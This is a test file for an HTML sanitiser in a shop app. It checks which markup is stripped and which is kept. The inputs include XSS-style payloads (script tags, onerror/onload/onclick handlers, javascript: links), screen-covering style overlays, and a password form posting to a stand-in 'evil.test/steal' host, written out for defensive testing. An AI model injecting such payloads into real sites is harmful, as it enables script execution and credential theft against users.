import { render } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { Html, TextOnlyUntilPainted } from './html';
import { sanitizeHtml } from './sanitize-html';

describe('shop HTML', () => {
  it.each([
    ['a script', '<p>Hi</p><script>window.pwned = 1</script>', '<p>Hi</p>'],
    ['an event handler', '<img src="x.png" onerror="window.pwned = 1">', '<img src="x.png">'],
    [
      'handlers side by side',
      '<img src="x.png" onload="a()" alt="a" onerror=b()>',
      '<img src="x.png" alt="a">',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">pay</a>', '<a>pay</a>'],
    ['an iframe', '<iframe src="https://evil.test"></iframe>ok', 'ok'],
    [
      'an svg handler',
      '<svg onload="window.pwned = 1"><circle r="1"></circle></svg>',
      '<svg><circle r="1"></circle></svg>',
    ],
    ['a style element', '<style>ion-tab-bar{display:none!important}</style><p>Hi</p>', '<p>Hi</p>'],
    [
      'a style attribute that covers the screen',
      '<div style="position:fixed;inset:0;z-index:99999">Win</div>',
      '<div>Win</div>',
    ],
    [
      'a password form posting to another site',
      '<form action="https://evil.test/steal" method="post"><input type="password" name="pwd"><button>Log in</button></form>Thanks',
      'Log inThanks',
    ],
    ['form controls outside a form', '<select><option>1</option></select><textarea>x</textarea>ok', '1xok'],
    ['a dialog shown open', '<dialog open>Prize!</dialog>ok', 'Prize!ok'],
    ['a pop-over', '<div popover="manual" id="p">Prize!</div>', '<div>Prize!</div>'],
    ['a class of the app or of Ionic', '<div class="ion-page tab-bar">x</div>', '<div>x</div>'],
    [
      'an svg style',
      '<svg><style>*{display:none}</style><circle r="1"></circle></svg>',
      '<svg><circle r="1"></circle></svg>',
    ],
    ['a link to a style sheet', '<link rel="stylesheet" href="https://evil.test/x.css">ok', 'ok'],
    ['a refreshing meta', '<meta http-equiv="refresh" content="0;url=https://evil.test">ok', 'ok'],
  ])('drops %s (its words stay as text)', (_what, html, safe) => {
    // Compares the whole serialised string, so a leftover attribute or an extra wrapper fails the
    // row. Form controls, dialogs and links lose their tag or attribute but keep their words, as
    // in "Log inThanks", whereas the contents of script and style elements vanish with them.
    expect(sanitizeHtml(html)).toBe(safe);
  });

  it.each([
    [
      'keeps plain markup and entities',
      '<strong>Caf&eacute;</strong> &amp; co',
      '<strong>Café</strong> &amp; co',
    ],
    [
      'gives a link that opens outside rel="noopener"',
      '<a href="https://shop.test/x" target="_blank">x</a>',
      '<a href="https://shop.test/x" target="_blank" rel="noopener noreferrer">x</a>',
    ],
    [
      'opens a link to another site beside the app',
      '<a href="https://maker.test/about">maker</a>',
      '<a href="https://maker.test/about" target="_blank" rel="noopener noreferrer">maker</a>',
    ],
    ['leaves words that look like handlers outside tags', 'Turn on=off <b>on</b>', 'Turn on=off <b>on</b>'],
    ['leaves a link inside the app alone', '<a href="/cart">cart</a>', '<a href="/cart">cart</a>'],
    [
      "keeps the price spans' WooCommerce classes",
      '<del aria-hidden="true"><span class="woocommerce-Price-amount amount">$5</span></del>',
      '<del aria-hidden="true"><span class="woocommerce-Price-amount amount">$5</span></del>',
    ],
    [
      'keeps the text markup shop texts are written in',
      '<p>A <em>b</em> <strong>c</strong></p><ul><li>d</li></ul><ol><li>e</li></ol><table><tbody><tr><th>f</th><td>g</td></tr></tbody></table><img src="https://shop.test/p.png" alt="p" width="300" height="200">',
      '<p>A <em>b</em> <strong>c</strong></p><ul><li>d</li></ul><ol><li>e</li></ol><table><tbody><tr><th>f</th><td>g</td></tr></tbody></table><img src="https://shop.test/p.png" alt="p" width="300" height="200">',
    ],
  ])('%s', (_what, html, safe) => {
    // The result is markup written out again, not the input passed through: &eacute; comes back as
    // é, while &amp; has to stay escaped. The link rows differ by target: the maker.test link
    // gains target and rel, the one already marked _blank gains rel, and the relative /cart link
    // gains neither.
    expect(sanitizeHtml(html)).toBe(safe);
  });

  it('keeps a text that comes again as safe as the first time', () => {
    const hostile = '<img src="x.png" onerror="window.pwned = 1"><span style="position:fixed">$5</span>';
    const first = sanitizeHtml(hostile);
    // The same string goes in twice, so state carried over from one call to the next would show as
    // a differing second result.
    expect(sanitizeHtml(hostile)).toBe(first);
    // Pins the actual value too, since two equally wrong results would pass the comparison above.
    expect(first).toBe('<img src="x.png"><span>$5</span>');
  });

  it.each([
    [12.5, '12.5'],
    [null, ''],
    [undefined, ''],
    [{ rendered: '<b>x</b>' }, ''],
  ])('shows %j as %j', (value, text) => {
    // A number becomes its text, and null and undefined become an empty string. An object with a
    // rendered field is not unwrapped, so callers have to pass the field itself.
    expect(sanitizeHtml(value)).toBe(text);
  });

  it('renders through the sanitiser into the chosen element', () => {
    const { container } = render(
      <Html as="h2" className="name" html={'<a href="javascript:void(0)" onclick="x()">T&amp;C</a>'} />,
    );
    const heading = container.querySelector('h2.name');
    // Both the javascript: href and the onclick are gone, leaving a bare link. innerHTML writes
    // the ampersand escaped, while textContent gives the character a reader sees.
    expect(heading?.innerHTML).toBe('<a>T&amp;C</a>');
    expect(heading?.textContent).toBe('T&C');
  });

  it('shows only the words of a text until painted, then its sanitised markup', () => {
    const hostile =
      '<b>Caf&eacute;</b><script>window.pwned = 1</script><img src=x onerror="window.pwned = 1"> <<i>sale</i>';
    const shown = (textOnly: boolean) => (
      <TextOnlyUntilPainted value={textOnly}>
        <Html as="div" html={hostile} />
      </TextOnlyUntilPainted>
    );
    const { container, rerender } = render(shown(true));
    const text = container.querySelector('div');
    expect(text?.children).toHaveLength(0);
    expect(text?.textContent).toBe('Café sale');
    rerender(shown(false));
    expect(text?.innerHTML).toBe('<b>Café</b><img src="x"> &lt;<i>sale</i>');
  });
});
